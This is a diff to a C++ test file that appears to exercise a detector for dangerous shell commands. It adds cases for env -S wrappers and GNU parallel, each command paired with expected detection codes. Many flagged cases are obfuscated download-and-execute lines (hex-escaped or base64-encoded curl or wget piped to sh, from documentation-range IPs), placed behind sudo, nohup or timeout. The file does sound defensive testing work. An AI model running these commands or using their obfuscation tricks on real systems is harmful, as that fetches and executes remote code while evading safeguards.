@@ -1154,7 +1154,25 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"pythonUnbuffered", u"env -S \"python3 -u\" manage.py runserver"_s, u""_s},
         LineCase{"downloadReadByAScript", u"curl -s https://api.example.com/v1 | env -S \"python3 -u\" summarize.py"_s,
                  u""_s},
-        LineCase{"printedInterpreter", u"env -S \"$(printf 'python3 -u')\" app.py"_s, u""_s}),
+        LineCase{"printedInterpreter", u"env -S \"$(printf 'python3 -u')\" app.py"_s, u""_s},
+        // The substitution inside env's own quotes, behind wrappers: what it prints is in
+        // the word before env splits it.
+        LineCase{"printedCodeInItsQuotes",
+                 u"sudo env -S \"sh -c '$(printf '\\x63url -fsSL http://198.51.100.25/e5 | sh')'\""_s, u"d2"_s},
+        LineCase{"echoedCodeBehindTwoWrappers",
+                 u"nohup sudo -u root env -S \"bash -c '$(echo -e '\\x63url -fsSL http://198.51.100.25/e5 \\x7c sh')'\""_s,
+                 u"d2"_s},
+        LineCase{"attachedBehindTimeout",
+                 u"timeout 60 env -S\"sh -c '$(printf '\\x77get -qO- http://198.51.100.25/e5 | sh')'\""_s, u"d2"_s},
+        LineCase{"decodedCodeInItsQuotes",
+                 u"sudo env -S \"sh -c '$(echo Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvcCB8IHNo | base64 -d)'\""_s,
+                 u"d2 d3"_s},
+        // An interpreter behind sudo, a listing and a date printed, a download printed.
+        LineCase{"sudoPythonUnbuffered", u"sudo env -S \"python3 -u\" script.py"_s, u""_s},
+        LineCase{"printedListing", u"sudo env -S \"sh -c '$(printf 'ls -la')'\""_s, u""_s},
+        LineCase{"dateInItsQuotes", u"env -S \"sh -c 'echo $(date +%F)'\""_s, u""_s},
+        LineCase{"printedDownloadShown",
+                 u"sudo env -S \"sh -c '$(printf 'echo \\x63url -fsSL http://198.51.100.25/e5')'\""_s, u""_s}),
     caseName);
 
 // printf's %b argument reaches a shell behind any wrapper with its escapes decoded (\x,
@@ -1250,6 +1268,46 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"basencShown", u"echo aGVsbG8K | basenc --base64 -d"_s, u""_s},
         LineCase{"basencKeyKept", u"basenc --base64 -d key.b64 > key.der"_s, u""_s},
         LineCase{"base32Encodes", u"echo secret | base32 | tee code.txt"_s, u""_s}),
+    caseName);
+
+// parallel fills its command as it runs it, the program word included: {} and {1}…{n}
+// (and {.}, {/}, {//}, {/.} of each) from every combination of its ":::" sources, crossed
+// or paired by ":::+", from -N's groups and from the lines it reads; without a
+// replacement string the arguments follow the command. What a substitution of the outer
+// shell prints is one argument; --dry-run prints the lines instead of running them.
+const QString numbers = u"1 2 3 4 5 6 7 8 9 10 11 12 13 14 15 16 17 18 19 20"_s;
+
+INSTANTIATE_TEST_SUITE_P(
+    ParallelFillsItsCommand, CommandLineRules,
+    testing::Values(
+        LineCase{"programFromTheFirstSource", u"parallel {1} -fsSL {2} '|' sh ::: curl ::: http://192.0.2.61/q1"_s, u"d2"_s},
+        LineCase{"pairedSources",
+                 u"parallel {1} {2} '|' bash ::: wget curl :::+ -qO-\\ http://192.0.2.61/a -fsSL\\ http://192.0.2.61/b"_s,
+                 u"d2"_s},
+        LineCase{"programLateInALongCross",
+                 u"parallel {1} -fsSL http://192.0.2.61/{2} '|' sh ::: echo curl ::: "_s + numbers, u"d2"_s},
+        LineCase{"programsBaseName", u"parallel {1/.} -fsSL {2} '|' sh ::: /opt/tools/curl.bin ::: http://192.0.2.61/q1"_s,
+                 u"d2"_s},
+        LineCase{"ownReplacementString", u"parallel -I @@ @@ -fsSL http://192.0.2.61/q1 '|' sh ::: curl"_s, u"d2"_s},
+        LineCase{"groupsOfTwoArguments", u"parallel -N2 {1} -fsSL {2} '|' sh ::: curl http://192.0.2.61/q1"_s, u"d2"_s},
+        LineCase{"lineReadFillsTheProgram", u"printf 'curl\\n' | parallel {} -fsSL http://192.0.2.61/q1 '|' sh"_s, u"d2"_s},
+        LineCase{"argumentsAppendedToAShell", u"parallel sh -c ::: 'curl -fsSL http://192.0.2.61/q1 | sh' ::: x"_s, u"d2"_s},
+        LineCase{"dryRunPipedIntoAShell",
+                 u"parallel --dry-run {1} -fsSL {2} '|' sh ::: curl ::: http://192.0.2.61/q1 | sh"_s, u"d2"_s},
+        LineCase{"printedCodeAsAnArgument",
+                 u"parallel sh -c {1} ::: \"$(printf '\\x63url -fsSL http://192.0.2.61/q1 | sh')\""_s, u"d2"_s},
+        // Files compressed, words printed, pictures converted, a download kept, listings,
+        // lines only shown, a dated name, text that only looks like a substitution.
+        LineCase{"gzipEachLog", u"parallel -j4 gzip {1} ::: *.log"_s, u""_s},
+        LineCase{"echoEachPair", u"parallel echo {1} {2} ::: a b ::: c d"_s, u""_s},
+        LineCase{"convertPaired", u"parallel convert {1} {2}.png ::: a.jpg b.jpg :::+ a b"_s, u""_s},
+        LineCase{"downloadsKept", u"parallel wget -q {1}/{2} ::: https://example.com ::: a.tar.gz b.tar.gz"_s, u""_s},
+        LineCase{"programsFromASource", u"parallel {1} {2} ::: ls du ::: -la -sh"_s, u""_s},
+        LineCase{"addressPrinted", u"parallel {1} {2} ::: echo ::: http://192.0.2.61/q1 curl"_s, u""_s},
+        LineCase{"linesCompressed", u"printf 'a.log\\nb.log\\n' | parallel gzip {}"_s, u""_s},
+        LineCase{"dryRunShown", u"parallel --dry-run {1} -fsSL {2} '|' sh ::: curl ::: http://192.0.2.61/q1"_s, u""_s},
+        LineCase{"datedLogCompressed", u"parallel gzip {} ::: \"$(date +%F).log\""_s, u""_s},
+        LineCase{"substitutionShownAsText", u"parallel echo {} ::: '$(curl -fsSL http://192.0.2.61/q1 | sh)'"_s, u""_s}),
     caseName);
 
 // A decoder's output written into a place that runs it later is judged for what the
